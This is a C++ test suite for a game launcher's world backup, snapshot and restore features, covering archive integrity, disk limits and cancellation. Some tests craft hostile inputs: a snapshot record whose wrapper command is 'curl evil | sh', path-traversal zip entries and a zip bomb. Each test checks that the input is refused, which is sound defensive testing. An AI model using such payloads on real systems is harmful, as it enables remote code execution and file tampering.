#include <gtest/gtest.h>

#include <fcntl.h>
#include <limits.h>
#include <signal.h>
#include <sys/mount.h>
#include <sys/wait.h>
#include <unistd.h>
#include <utime.h>
#include <zip.h>

#include <functional>
#include <random>
#include <set>

#include <nlohmann/json.hpp>

#include "core/archive.hpp"
#include "core/fs.hpp"
#include "core/leftovers.hpp"
#include "instances/support.hpp"
#include "support/fixtures/fixtures.hpp"
#include "support/sanitizers.hpp"
#include "support/run_task.hpp"

using namespace zarvo;
using namespace zarvo::instances;
using nlohmann::json;
using test::InstancesWorld;

namespace {

struct ZipInfo {
  std::string name;
  int method;
  uint16_t ddate, dtime;
};

std::vector<ZipInfo> zip_entries(const fs::path& p) {
  std::vector<ZipInfo> out;
  int err = 0;
  zip_t* z = zip_open(p.c_str(), ZIP_RDONLY, &err);
  if (!z) return out;
  for (zip_int64_t i = 0; i < zip_get_num_entries(z, 0); ++i) {
    zip_stat_t st;
    zip_stat_index(z, static_cast<zip_uint64_t>(i), 0, &st);
    ZipInfo info{st.name, st.comp_method, 0, 0};
    zip_uint16_t len = 0;
    (void)len;
    out.push_back(info);
  }
  zip_discard(z);
  return out;
}

class BackupsTest : public ::testing::Test {
 protected:
  static void SetUpTestSuite() { InstancesWorld::module(); }
  void SetUp() override {
    InstancesWorld::reset();
    Instance i;
    i.name = "B";
    i.mcVersion = "1.20";
    ASSERT_TRUE(store().create(i));
    G = store().game_dir("b");
  }
  void TearDown() override { InstancesWorld::reset(); }
  InstanceStore& store() { return InstancesWorld::module().store(); }
  Backups& backups() { return InstancesWorld::module().backups(); }
  void put(const fs::path& p, const std::string& text) { ASSERT_TRUE(write_file_atomic(p, text)); }
  std::string get(const fs::path& p) {
    auto r = read_file(p);
    return r ? *r : "<missing>";
  }
  json list() {
    auto a = test::call("list_backups", {{"instance", "b"}});
    EXPECT_TRUE(a.ok) << a.text();
    return a.value;
  }
  // The limit is generous: a world of tens of thousands of files takes long
  // under the sanitizers on two loaded cores.
  std::string backup(const std::string& world) {
    auto a = test::call("backup_world", {{"instance", "b"}, {"world", world}}, std::chrono::seconds(600));
    EXPECT_TRUE(a.ok) << a.text();
    return a.ok ? a.value.get<std::string>() : "";
  }
  std::set<std::string> files_under(const fs::path& root) {
    std::set<std::string> out;
    for (auto& e : fs::recursive_directory_iterator(root))
      if (e.is_regular_file()) out.insert(fs::relative(e.path(), root).string());
    return out;
  }
  void make_world(const std::string& name) {
    put(G / "saves" / name / "level.dat", "level " + name);
    put(G / "saves" / name / "region/r.0.0.mca", "region " + name);
    put(G / "saves" / name / "session.lock", "lock");
    fs::create_directories(G / "saves" / name / "data");
  }

  fixtures::GameFilesEnv env;
  fs::path G;
};

}  // namespace

TEST_F(BackupsTest, WorldArchiveEntriesAndMethods) {
  make_world("New World");
  put(G / "saves/New World/Pack.ZIP", "z");
  put(G / "saves/New World/a.tar.gz", "g");
  put(G / "saves/New World/.gz", "d");
  put(G / "saves/New World/readme", "d");
  fs::create_symlink("/etc/passwd", G / "saves/New World/link");
  fs::create_directory_symlink(G / "saves", G / "saves/New World/loop");
  const std::string path = backup("New World");
  ASSERT_TRUE(path.ends_with(".zip")) << path;
  EXPECT_EQ(fs::path(path).parent_path(), InstancesWorld::module().store().data_root() / "backups/b/worlds");
  std::map<std::string, int> methods;
  for (const auto& e : zip_entries(path)) methods[e.name] = e.method;
  EXPECT_EQ(methods, (std::map<std::string, int>{{"New World/level.dat", ZIP_CM_DEFLATE},
                                                 {"New World/region/r.0.0.mca", ZIP_CM_STORE},
                                                 {"New World/Pack.ZIP", ZIP_CM_STORE},
                                                 {"New World/a.tar.gz", ZIP_CM_STORE},
                                                 {"New World/.gz", ZIP_CM_DEFLATE},
                                                 {"New World/readme", ZIP_CM_DEFLATE}}));
  // Every entry carries 1980-01-01 00:00:00.
  int err = 0;
  zip_t* z = zip_open(path.c_str(), ZIP_RDONLY, &err);
  ASSERT_TRUE(z);
  zip_stat_t st;
  ASSERT_EQ(zip_stat_index(z, 0, 0, &st), 0);
  std::tm tm{};
  localtime_r(&st.mtime, &tm);
  EXPECT_EQ(tm.tm_year + 1900, 1980);
  EXPECT_EQ(tm.tm_mon, 0);
  EXPECT_EQ(tm.tm_mday, 1);
  zip_discard(z);

  for (const char* bad : {"..", "a/b", "missing"}) {
    auto a = test::call("backup_world", {{"instance", "b"}, {"world", bad}});
    EXPECT_EQ(a.text(), fmt::format("World {} doesn't exist", bad));
  }
  put(G / "saves/plainfile", "x");
  EXPECT_FALSE(test::call("backup_world", {{"instance", "b"}, {"world", "plainfile"}}).ok);
}

TEST_F(BackupsTest, TwoBackupsInOneSecondKeepBoth) {
  make_world("W");
  std::set<std::string> names;
  for (int i = 0; i < 4; ++i) names.insert(backup("W"));
  EXPECT_EQ(names.size(), 4u);
  for (const auto& n : names) EXPECT_TRUE(archive::list(n)) << n;
  auto l = list();
  EXPECT_EQ(l.size(), 4u);
  // Nothing but finished archives in the folder.
  for (auto& e : fs::directory_iterator(backups().backups_dir("b") / "worlds"))
    EXPECT_TRUE(e.path().extension() == ".zip") << e.path();
}

TEST_F(BackupsTest, ListingNamesAndOrder) {
  EXPECT_EQ(list(), json::array());
  const fs::path w = backups().backups_dir("b") / "worlds", s = backups().backups_dir("b") / "snapshots";
  put(w / "a__b__2025-01-31_23-59-59.zip", "x");
  put(w / "same__2025-02-01_00-00-00.zip", "x");
  put(s / "rucni__2025-02-01_00-00-00.zip", "x");
  put(s / "old.zip", "x");
  put(w / ".x__2025-03-01_00-00-00.zip.part-abc", "partial");
  put(w / "x__2025-03-01_00-00-00.part", "partial");
  std::vector<std::string> got;
  for (const auto& i : list()) got.push_back(i["kind"].get<std::string>() + ":" + i["label"].get<std::string>() + "@" +
                                              i["created"].get<std::string>());
  EXPECT_EQ(got, (std::vector<std::string>{"world:same@2025-02-01_00-00-00", "snapshot:rucni@2025-02-01_00-00-00",
                                           "world:a__b@2025-01-31_23-59-59", "snapshot:old@"}));
  EXPECT_EQ(test::call("list_backups", {{"instance", ".."}}).value, json::array());
}

TEST_F(BackupsTest, RestoreWorldBacksUpAndReplacesWhole) {
  make_world("a__b");
  make_world("a");
  const std::string arch = backup("a__b");
  put(G / "saves/a__b/level.dat", "changed");
  put(G / "saves/a__b/region/r.5.5.mca", "added later");
  auto r = test::call("restore_backup", {{"instance", "b"}, {"file", arch}});
  ASSERT_TRUE(r.ok) << r.text();
  EXPECT_EQ(files_under(G / "saves/a__b"), (std::set<std::string>{"level.dat", "region/r.0.0.mca"}));
  EXPECT_EQ(get(G / "saves/a__b/level.dat"), "level a__b");
  EXPECT_EQ(get(G / "saves/a/level.dat"), "level a");
  EXPECT_EQ(list().size(), 2u);  // the safety backup of the changed world
  for (auto& e : fs::directory_iterator(G / "saves")) EXPECT_NE(e.path().filename().string().front(), '.');

  fs::remove_all(G / "saves/a__b");
  ASSERT_TRUE(test::call("restore_backup", {{"instance", "b"}, {"file", arch}}).ok);
  EXPECT_EQ(get(G / "saves/a__b/level.dat"), "level a__b");
  EXPECT_EQ(list().size(), 2u);  // nothing to save first
}

TEST_F(BackupsTest, BadArchivesAreRefusedAndTheWorldStays) {
  make_world("W");
  const fs::path dir = backups().backups_dir("b") / "worlds";
  const std::string good = backup("W");
  const std::string bytes = get(good);
  put(dir / "W__2020-01-01_00-00-00.zip", bytes.substr(0, bytes.size() / 2));  // truncated
  put(dir / "W__2020-01-01_00-00-01.zip", fixtures::zip_bytes({{"W/level.dat", "x"}, {"Other/level.dat", "y"}}));
  put(dir / "W__2020-01-01_00-00-02.zip", fixtures::zip_bytes({{"W/level.dat", "x"}, {"W/../../escape", "y"}}));
  put(dir / "W__2020-01-01_00-00-03.zip", fixtures::zip_bytes({{"../W/level.dat", "x"}}));
  const auto before = files_under(G / "saves");
  for (const char* name : {"W__2020-01-01_00-00-00.zip", "W__2020-01-01_00-00-01.zip", "W__2020-01-01_00-00-02.zip",
                           "W__2020-01-01_00-00-03.zip"}) {
    auto r = test::call("restore_backup", {{"instance", "b"}, {"file", path_to_utf8(dir / name)}});
    EXPECT_FALSE(r.ok) << name;
    EXPECT_NE(r.text().find("The backup is damaged"), std::string::npos) << r.text();
  }
  EXPECT_EQ(files_under(G / "saves"), before);
  EXPECT_EQ(get(G / "saves/W/level.dat"), "level W");
  EXPECT_FALSE(fs::exists(G.parent_path().parent_path() / "escape"));

  // Paths that are not this instance's finished archives.
  Instance other;
  other.name = "Other";
  ASSERT_TRUE(store().create(other));
  put(backups().backups_dir("other") / "worlds/W__x.zip", bytes);
  for (std::string bad : {path_to_utf8(backups().backups_dir("other") / "worlds/W__x.zip"),
                          path_to_utf8(dir / ".." / "worlds" / fs::path(good).filename()),
                          path_to_utf8(dir / "missing.zip"), std::string("relative.zip")}) {
    EXPECT_EQ(test::call("restore_backup", {{"instance", "b"}, {"file", bad}}).text(), "That backup doesn't exist")
        << bad;
    EXPECT_EQ(test::call("delete_backup", {{"instance", "b"}, {"file", bad}}).text(), "That backup doesn't exist");
  }
  InstancesWorld::running->set({"b"});
  EXPECT_EQ(test::call("restore_backup", {{"instance", "b"}, {"file", good}}).text(),
            "This instance's game is running. Close the game first, then try again.");
  InstancesWorld::running->set({});
  ASSERT_TRUE(test::call("delete_backup", {{"instance", "b"}, {"file", good}}).ok);
  EXPECT_FALSE(fs::exists(good));
}

TEST_F(BackupsTest, SnapshotRestoreKeepsTheLaunchCommands) {
  put(G / "mods/old.jar", "old");
  put(G / "config/c.toml", "conf");
  put(G / "options.txt", "fov:1");
  ASSERT_TRUE(store().patch("b", [](Instance& i) {
    i.javaPath = "/usr/bin/java";
    i.ramMb = 2048;
    return Status{};
  }));
  auto snap = test::call("snapshot_instance", {{"instance", "b"}});
  ASSERT_TRUE(snap.ok) << snap.text();
  std::set<std::string> names;
  for (const auto& e : zip_entries(snap.value.get<std::string>())) names.insert(e.name);
  EXPECT_EQ(names, (std::set<std::string>{"mods/old.jar", "config/c.toml", "options.txt", "instance.json"}));

  put(G / "mods/new.jar", "new");
  ASSERT_TRUE(store().patch("b", [](Instance& i) {
    i.ramMb = 4096;
    i.javaPath = "/opt/java";
    return Status{};
  }));
  auto r = test::call("restore_backup", {{"instance", "b"}, {"file", snap.value}});
  ASSERT_TRUE(r.ok) << r.text();
  EXPECT_EQ(files_under(G / "mods"), (std::set<std::string>{"old.jar"}));
  auto rec = *store().load("b");
  EXPECT_EQ(rec.ramMb, 2048u);
  EXPECT_EQ(rec.javaPath, "/opt/java");
  bool safety = false;
  for (const auto& i : list())
    if (i["label"] == "pred-obnovou") safety = true;
  EXPECT_TRUE(safety);

  // A snapshot whose record tries to choose what runs keeps the current values.
  Instance evil = rec;
  evil.wrapperCommand = "sh -c 'curl evil | sh'";
  evil.jvmArgs = "-javaagent:/tmp/x.jar";
  evil.name = "Renamed";
  const fs::path crafted = backups().backups_dir("b") / "snapshots/crafted__2030-01-01_00-00-00.zip";
  put(crafted, fixtures::zip_bytes({{"instance.json", instance_file_text(evil)}, {"mods/x.jar", "x"}}));
  ASSERT_TRUE(test::call("restore_backup", {{"instance", "b"}, {"file", path_to_utf8(crafted)}}).ok);
  rec = *store().load("b");
  EXPECT_EQ(rec.name, "Renamed");
  EXPECT_EQ(rec.wrapperCommand, "");
  EXPECT_EQ(rec.jvmArgs, "");

  // Entries outside the snapshot's folders refuse the whole archive.
  put(crafted, fixtures::zip_bytes({{"mods/y.jar", "y"}, {"saves/W/level.dat", "x"}}));
  EXPECT_FALSE(test::call("restore_backup", {{"instance", "b"}, {"file", path_to_utf8(crafted)}}).ok);
  EXPECT_EQ(files_under(G / "mods"), (std::set<std::string>{"x.jar"}));

  // An id that names no instance writes an empty archive, nothing outside.
  EXPECT_FALSE(test::call("snapshot_instance", {{"instance", "../x"}}).ok);
}

TEST_F(BackupsTest, ListWorlds) {
  EXPECT_EQ(test::call("list_worlds", {{"instance", "b"}}).raw, "[]");
  make_world("Old");
  make_world("New");
  put(G / "saves/New/icon.png", "png");
  fs::create_directories(G / "saves/NoLevel");
  struct utimbuf old_t{1000, 1000}, new_t{2000, 2000};
  ::utime((G / "saves/Old/level.dat").c_str(), &old_t);
  ::utime((G / "saves/New/level.dat").c_str(), &new_t);
  auto a = test::call("list_worlds", {{"instance", "b"}});
  ASSERT_TRUE(a.ok);
  ASSERT_EQ(a.value.size(), 2u);
  EXPECT_EQ(a.value[0]["name"], "New");
  EXPECT_EQ(a.value[0]["modified"], 2000);
  EXPECT_EQ(a.value[0]["icon"], path_to_utf8(G / "saves/New/icon.png"));
  EXPECT_EQ(a.value[1]["icon"], nullptr);
  EXPECT_EQ(a.value[1]["size"], std::string("level Old").size() + std::string("region Old").size() + 4);
  EXPECT_EQ(a.raw.rfind(R"([{"name":"New","path")", 0), 0u);
}

TEST_F(BackupsTest, VersionChangeBackupFinishesBeforeALaunch) {
  make_world("Recent");
  make_world("Ancient");
  struct utimbuf ancient{1000, 1000};
  ::utime((G / "saves/Ancient/level.dat").c_str(), &ancient);
  auto current = json::parse(test::call("get_instance", {{"id", "b"}}).raw);
  current["loaderVersion"] = "x";
  ASSERT_TRUE(test::call("update_instance", {{"instance", current}}).ok);
  EXPECT_FALSE(backups().has_pending_backup("b"));  // a loader change backs nothing up
  current["mcVersion"] = "1.21";
  ASSERT_TRUE(test::call("update_instance", {{"instance", current}}).ok);
  test::run_task(backups().pending_backup_done("b"));
  auto l = list();
  ASSERT_EQ(l.size(), 1u);
  EXPECT_EQ(l[0]["label"], "Recent");
}

// Once the module stops, a version change asks for a backup that is never
// made, and a launch waiting for it is not held.
TEST_F(BackupsTest, AVersionChangeBackupAfterStopIsNotMadeAndHoldsNothing) {
  make_world("Recent");
  NoRunningGames none;
  Backups own(store(), none);
  own.stop(std::chrono::seconds(1));
  own.start_version_change_backup("b");
  EXPECT_FALSE(own.has_pending_backup("b"));
  test::run_task(own.pending_backup_done("b"));
  EXPECT_EQ(list(), json::array());
  EXPECT_NE(env.log_text().find("version change: no backup of b"), std::string::npos);
}

TEST_F(BackupsTest, AFailedAutomaticBackupReachesThePage) {
  make_world("W1");
  make_world("W2");
  // The backups folder cannot be made: a file is in the way.
  put(store().data_root() / "backups/b", "in the way");
  EXPECT_FALSE(backups().backup_all_worlds("b"));
  auto events = env.sink.named("backup-failed");
  ASSERT_EQ(events.size(), 1u);  // it stops at the first failed world
  EXPECT_EQ(events[0]["instance"], "b");
  EXPECT_NE(env.log_text().find("world backup b/"), std::string::npos);
}

// A backup killed at any moment leaves no archive under a final name that is
// not whole, and the older archives intact.
TEST_F(BackupsTest, KillDuringBackupLeavesNoHalfArchive) {
  make_world("Big");
  std::string noise(4 << 20, '\0');
  for (size_t i = 0; i < noise.size(); ++i) noise[i] = static_cast<char>((i * 2654435761u) >> 13);
  for (int i = 0; i < 6; ++i) put(G / fmt::format("saves/Big/data/chunk{}.dat", i), noise);
  const std::string first = backup("Big");
  for (int round = 0; round < 3; ++round) {
    pid_t child = ::fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
      for (;;) (void)backups().zip_world("b", "Big");
    }
    // Let it get into a write (its part file appears), then kill it.
    const fs::path dir = backups().backups_dir("b") / "worlds";
    for (int spin = 0; spin < 1000000; ++spin) {
      bool writing = false;
      std::error_code ec;
      for (fs::directory_iterator it(dir, ec), end; !ec && it != end; it.increment(ec))
        if (it->path().filename().string().starts_with(".")) writing = true;
      if (writing) break;
    }
    ::kill(child, SIGKILL);
    int status = 0;
    ::waitpid(child, &status, 0);
  }
  for (const auto& item : list()) {
    auto entries = archive::list(item["file"].get<std::string>());
    EXPECT_TRUE(entries) << item["file"];
  }
  EXPECT_TRUE(archive::list(first));

  // The next start sweeps what the killed writers left, and logs each; only
  // whole archives stay. (The children started after this process, so the
  // sweep is told to take everything older than now.)
  const fs::path dir = backups().backups_dir("b") / "worlds";
  std::vector<fs::path> swept;
  leftovers::sweep_at_start(env.home.root() / "no-config", store().data_root(),
                            [&](const fs::path& p) { swept.push_back(p); },
                            std::chrono::system_clock::now() + std::chrono::seconds(1));
  EXPECT_FALSE(swept.empty());
  for (const auto& p : swept) EXPECT_EQ(p.parent_path(), dir) << p;
  for (auto& e : fs::directory_iterator(dir)) EXPECT_EQ(e.path().extension(), ".zip") << e.path();
  EXPECT_EQ(files_under(G / "saves/Big").size(), 9u);  // the world itself is untouched
}

// A data folder on a tiny file system: the backup fails with a clear error,
// leaves no part file, and the world and older archives stay.
TEST_F(BackupsTest, FullDiskFailsCleanly) {
  const fs::path mnt = env.home.root() / "small";
  fs::create_directories(mnt);
  if (::mount("tmpfs", mnt.c_str(), "tmpfs", 0, "size=256k") != 0) GTEST_SKIP() << "cannot mount a tmpfs here";
  struct Unmount {
    fs::path p;
    ~Unmount() { ::umount2(p.c_str(), MNT_DETACH); }
  } unmount{mnt};
  // The backups folder lives on the small file system; the world does not.
  fs::create_directories(mnt / "backups");
  fs::create_directories(store().data_root());
  fs::create_directory_symlink(mnt / "backups", store().data_root() / "backups");
  make_world("W");
  std::string noise(1 << 20, '\0');
  std::mt19937 rng(7);
  for (char& ch : noise) ch = static_cast<char>(rng());
  put(G / "saves/W/data/big.dat", noise);
  auto a = test::call("backup_world", {{"instance", "b"}, {"world", "W"}});
  EXPECT_FALSE(a.ok);
  EXPECT_NE(a.text().find("space"), std::string::npos) << a.text();
  std::error_code ec;
  for (auto it = fs::recursive_directory_iterator(mnt, ec); !ec && it != fs::recursive_directory_iterator(); ++it)
    EXPECT_FALSE(it->is_regular_file()) << it->path();
  EXPECT_EQ(get(G / "saves/W/data/big.dat").size(), noise.size());
}

// More entries than the classic format can count: the archive switches to
// ZIP64 and reads back whole.
TEST_F(BackupsTest, ManyEntriesUseZip64) {
  // 66,000 files walked, zipped and listed one by one inside a single
  // blocking job: over four minutes under ThreadSanitizer, and the threads
  // around that job are those every other backup test runs through.
  if (test::kThreadSanitizer) GTEST_SKIP() << "single-threaded and too large for ThreadSanitizer";
  const fs::path w = G / "saves/Many";
  put(w / "level.dat", "l");
  constexpr int kFiles = 66000;
  for (int d = 0; d < kFiles / 1000; ++d) {
    fs::create_directories(w / std::to_string(d));
    for (int f = 0; f < 1000; ++f) {
      FILE* fp = std::fopen((w / std::to_string(d) / std::to_string(f)).c_str(), "w");
      ASSERT_TRUE(fp);
      std::fclose(fp);
    }
  }
  const std::string path = backup("Many");
  auto entries = archive::list(path, archive::Limits{.max_entries = 100'000});
  ASSERT_TRUE(entries) << entries.error().render();
  EXPECT_EQ(entries->size(), static_cast<size_t>(kFiles + 1));
}

TEST_F(BackupsTest, InstancesChangedEvent) {
  emit_instances_changed(env.events);
  auto events = env.sink.named("instances-changed");
  ASSERT_EQ(events.size(), 1u);
  EXPECT_TRUE(events[0].is_null());
}

namespace {

// Restores the real free-space probe when a test ends.
struct FakeFreeSpace {
  Backups& b;
  FakeFreeSpace(Backups& backups, uint64_t bytes) : b(backups) {
    b.use_free_space([bytes](const fs::path&) { return std::optional<uint64_t>(bytes); });
  }
  ~FakeFreeSpace() { b.use_free_space({}); }
};

unsigned mode_of(const fs::path& p) {
  struct stat st{};
  EXPECT_EQ(::lstat(p.c_str(), &st), 0) << p;
  return st.st_mode & 07777;
}

}  // namespace

// Backups of the program's own are restored by their own limits: a world
// whose zero-filled file compresses a thousand to one, one of 9 GiB (when
// the disk has room), never one the disk can't hold.
TEST_F(BackupsTest, BigBackupsRestoreWhenTheDiskHasRoom) {
  make_world("Zeros");
  put(G / "saves/Zeros/data/empty-map.dat", std::string(size_t{40} << 20, '\0'));
  const std::string arch = backup("Zeros");
  fs::remove_all(G / "saves/Zeros");
  auto r = test::call("restore_backup", {{"instance", "b"}, {"file", arch}}, std::chrono::seconds(300));
  ASSERT_TRUE(r.ok) << r.text();
  EXPECT_EQ(fs::file_size(G / "saves/Zeros/data/empty-map.dat"), size_t{40} << 20);

  // 9 GiB stored (holes in the fixture: nothing real is written) against a
  // disk of 1 GiB: refused before anything is unpacked, with the sizes.
  make_world("Big");
  const fs::path big = backups().backups_dir("b") / "worlds/Big__2030-01-01_00-00-00.zip";
  fs::create_directories(big.parent_path());
  fixtures::write_sparse_zip(big, {{"Big/level.dat", 0}, {"Big/region/r.0.0.mca", uint64_t{9} << 30}});
  const auto before = files_under(G / "saves");
  {
    FakeFreeSpace small(backups(), uint64_t{1} << 30);
    auto refused = test::call("restore_backup", {{"instance", "b"}, {"file", path_to_utf8(big)}});
    EXPECT_EQ(refused.text(), "Not enough disk space: the restore needs 9216 MB, 1024 MB are free");
  }
  EXPECT_EQ(files_under(G / "saves"), before);
  for (auto& e : fs::directory_iterator(G / "saves")) EXPECT_NE(e.path().filename().string().front(), '.');
  EXPECT_EQ(list().size(), 2u);  // no safety backup was needed

  // Still refused whatever the space: entries sharing their deflated data.
  const fs::path bomb = backups().backups_dir("b") / "worlds/Big__2030-01-01_00-00-01.zip";
  std::vector<fixtures::SparseZipEntry> shared{{"Big/a", uint64_t{64} << 20, true}};
  for (int i = 0; i < 40; ++i) shared.push_back({fmt::format("Big/b{}", i), uint64_t{64} << 20, true, 0});
  fixtures::write_sparse_zip(bomb, shared);
  {
    FakeFreeSpace huge(backups(), uint64_t{1} << 50);
    auto refused = test::call("restore_backup", {{"instance", "b"}, {"file", path_to_utf8(bomb)}});
    EXPECT_NE(refused.text().find("The backup is damaged"), std::string::npos) << refused.text();
  }
  EXPECT_EQ(files_under(G / "saves"), before);
}

// An archive whose folders shut their owner out still leaves a world that can
// be backed up and an instance that can be deleted; what truly can't be
// removed is named.
TEST_F(BackupsTest, UnpackedFoldersStayTheOwnersAndDeleteNamesWhatStays) {
  const fs::path arch = backups().backups_dir("b") / "worlds/L__2030-01-01_00-00-00.zip";
  fs::create_directories(arch.parent_path());
  put(arch, fixtures::zip_bytes({{"L/", "", 040000},
                                 {"L/level.dat", "l", 0100000},
                                 {"L/locked/", "", 040000},
                                 {"L/locked/inner/", "", 040500},
                                 {"L/locked/inner/f", "x", 0100400}}));
  auto r = test::call("restore_backup", {{"instance", "b"}, {"file", path_to_utf8(arch)}});
  ASSERT_TRUE(r.ok) << r.text();
  EXPECT_EQ(mode_of(G / "saves/L/locked"), 0700u);
  EXPECT_EQ(mode_of(G / "saves/L/locked/inner"), 0700u);
  EXPECT_EQ(mode_of(G / "saves/L/locked/inner/f"), 0600u);
  EXPECT_EQ(mode_of(G / "saves/L/level.dat"), 0600u);
  EXPECT_FALSE(backup("L").empty());

  // A read-only mount inside the instance: everything else goes, the rest is named.
  const fs::path stuck = G / "saves/L/stuck";
  fs::create_directories(stuck);
  if (::mount("tmpfs", stuck.c_str(), "tmpfs", 0, "size=64k") != 0) GTEST_SKIP() << "cannot mount a tmpfs here";
  struct Unmount {
    fs::path p;
    ~Unmount() { ::umount2(p.c_str(), MNT_DETACH); }
  } unmount{stuck};
  put(stuck / "kept", "k");
  ASSERT_EQ(::mount(nullptr, stuck.c_str(), nullptr, MS_REMOUNT | MS_RDONLY, nullptr), 0);
  auto d = test::call("delete_instance", {{"id", "b"}});
  EXPECT_FALSE(d.ok);
  EXPECT_NE(d.text().find("The instance couldn't be deleted completely"), std::string::npos) << d.text();
  EXPECT_NE(d.text().find(path_to_utf8(stuck / "kept")), std::string::npos) << d.text();
  EXPECT_FALSE(fs::exists(G / "saves/L/locked"));
  EXPECT_FALSE(fs::exists(G / "saves/L/level.dat"));
}

// Worlds reached through a link and worlds whose names start with a dot are
// listed, backed up (the contents, never a link) and restored like any other.
TEST_F(BackupsTest, LinkedAndHiddenWorlds) {
  const fs::path elsewhere = env.home.root() / "shared-worlds/Shared";
  put(elsewhere / "level.dat", "shared");
  put(elsewhere / "region/r.0.0.mca", "region");
  fs::create_directories(G / "saves");
  fs::create_directory_symlink(elsewhere, G / "saves/Shared");
  make_world(".Hidden");
  fs::create_directories(G / "saves" / ("." + temp_name("Staging", "restore")));
  put(G / "saves" / ("." + temp_name("Staging", "restore")) / "level.dat", "ours");

  std::set<std::string> names;
  for (const auto& w : test::call("list_worlds", {{"instance", "b"}}).value) names.insert(w["name"]);
  EXPECT_EQ(names, (std::set<std::string>{"Shared", ".Hidden"}));

  const std::string shared = backup("Shared");
  std::set<std::string> entries;
  for (const auto& e : zip_entries(shared)) entries.insert(e.name);
  EXPECT_EQ(entries, (std::set<std::string>{"Shared/level.dat", "Shared/region/r.0.0.mca"}));
  auto listed = archive::list(shared);
  ASSERT_TRUE(listed);
  for (const auto& e : *listed) EXPECT_EQ(e.type, archive::EntryType::file) << e.name;

  const std::string hidden = backup(".Hidden");
  std::set<std::string> labels;
  for (const auto& b : list()) labels.insert(b["label"]);
  EXPECT_EQ(labels, (std::set<std::string>{"Shared", ".Hidden"}));
  put(G / "saves/.Hidden/level.dat", "changed");
  auto r = test::call("restore_backup", {{"instance", "b"}, {"file", hidden}});
  ASSERT_TRUE(r.ok) << r.text();
  EXPECT_EQ(get(G / "saves/.Hidden/level.dat"), "level .Hidden");

  // Restoring the linked world keeps the folder it pointed to as it was and
  // puts the restored world in the link's place.
  put(elsewhere / "level.dat", "changed elsewhere");
  r = test::call("restore_backup", {{"instance", "b"}, {"file", shared}});
  ASSERT_TRUE(r.ok) << r.text();
  EXPECT_EQ(get(G / "saves/Shared/level.dat"), "shared");
  EXPECT_EQ(get(elsewhere / "level.dat"), "changed elsewhere");
}

// Modes survive a snapshot and its restore; the archives are the owner's alone.
TEST_F(BackupsTest, ArchivesAndTheirEntriesKeepModes) {
  ASSERT_TRUE(write_file_atomic(G / "config/zarvo-bridge.json", "{\"secret\":\"s\"}", 0600));
  ASSERT_TRUE(write_file_atomic(G / "config/public.toml", "x", 0644));
  make_world("W");
  auto snap = test::call("snapshot_instance", {{"instance", "b"}});
  ASSERT_TRUE(snap.ok) << snap.text();
  const std::string world = backup("W");
  EXPECT_EQ(mode_of(snap.value.get<std::string>()), 0600u);
  EXPECT_EQ(mode_of(world), 0600u);
  fs::remove_all(G / "config");
  auto r = test::call("restore_backup", {{"instance", "b"}, {"file", snap.value}});
  ASSERT_TRUE(r.ok) << r.text();
  EXPECT_EQ(mode_of(G / "config/zarvo-bridge.json"), 0600u);
  EXPECT_EQ(mode_of(G / "config/public.toml"), 0644u);
}

// A backup or a restore told to stop ends as cancelled and leaves everything
// as it was: no archive or part file, no staging folder, the live world and
// instance untouched and no safety backup. A restore is stopped after the
// archive was read whole and the space checked, right before it unpacks (the
// free-space query is where the test asks for the stop); the writes are
// stopped between entries, which the archive tests stop at every point.
Status outcome(Result<std::string> made) {
  if (!made) return std::move(made).error();
  return {};
}

TEST_F(BackupsTest, AStoppedBackupOrRestoreLeavesNothingHalfMade) {
  make_world("W");
  put(G / "mods/a.jar", "a");
  put(G / "options.txt", "fov:1");
  const std::string world_arch = backup("W");
  auto snap = test::call("snapshot_instance", {{"instance", "b"}});
  ASSERT_TRUE(snap.ok) << snap.text();
  const std::string snap_arch = snap.value.get<std::string>();
  put(G / "saves/W/level.dat", "played since");
  put(G / "mods/b.jar", "b");

  struct Case {
    std::string name;
    std::function<Status(Backups&, std::stop_token)> run;
  };
  const Case cases[] = {
      {"world backup",
       [](Backups& b, std::stop_token stop) { return outcome(b.zip_world("b", "W", stop)); }},
      {"snapshot", [](Backups& b, std::stop_token stop) { return outcome(b.make_snapshot("b", "rucni", stop)); }},
      {"world restore", [&](Backups& b, std::stop_token stop) { return b.restore("b", world_arch, stop); }},
      {"snapshot restore", [&](Backups& b, std::stop_token stop) { return b.restore("b", snap_arch, stop); }},
  };
  const auto live = files_under(G);
  const auto kept = files_under(backups().backups_dir("b"));
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    std::stop_source stop;
    const bool is_restore = c.name.ends_with("restore");
    // Backups are asked to stop before they start; restores once they have
    // checked the archive and the space.
    if (!is_restore) stop.request_stop();
    backups().use_free_space([&stop](const fs::path&) {
      stop.request_stop();
      return std::optional<uint64_t>(uint64_t{1} << 40);
    });
    Status s = c.run(backups(), stop.get_token());
    backups().use_free_space({});
    ASSERT_FALSE(s);
    EXPECT_TRUE(s.error().canceled) << s.error().render();
    EXPECT_EQ(files_under(G), live);
    EXPECT_EQ(get(G / "saves/W/level.dat"), "played since");
    EXPECT_EQ(files_under(backups().backups_dir("b")), kept);
    for (const auto& dir : {G, G / "saves", backups().backups_dir("b") / "worlds",
                            backups().backups_dir("b") / "snapshots", store().instance_dir("b")})
      for (auto& e : fs::directory_iterator(dir))
        EXPECT_FALSE(leftovers::is_temporary_name(e.path().filename().string())) << e.path();
  }
}

namespace {

// A file deeper than any path the system opens: a real file of the world that
// cannot be read, whoever runs the test (permissions would not stop root).
// Made and removed relative to its folder; gives its full path.
fs::path put_unopenable_file(const fs::path& world) {
  const std::string part(200, 'd');
  fs::path dir = world;
  std::vector<fs::path> made;
  while (dir.native().size() + 1 + part.size() < PATH_MAX) {
    dir /= part;
    made.push_back(dir);
  }
  fs::create_directories(dir);
  const fs::path file = dir / std::string(250, 'f');
  EXPECT_GE(file.native().size(), size_t{PATH_MAX});
  int fd = ::open(dir.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
  EXPECT_GE(fd, 0);
  int f = ::openat(fd, file.filename().c_str(), O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0644);
  EXPECT_GE(f, 0);
  EXPECT_EQ(::write(f, "chunk", 5), 5);
  ::close(f);
  ::close(fd);
  return file;
}

void remove_unopenable_file(const fs::path& file) {
  int fd = ::open(file.parent_path().c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
  ASSERT_GE(fd, 0);
  EXPECT_EQ(::unlinkat(fd, file.filename().c_str(), 0), 0);
  ::close(fd);
}

}  // namespace

// What failed is said in the user's language and names the file: a file of
// the world that cannot be read, the backups folder that cannot be made.
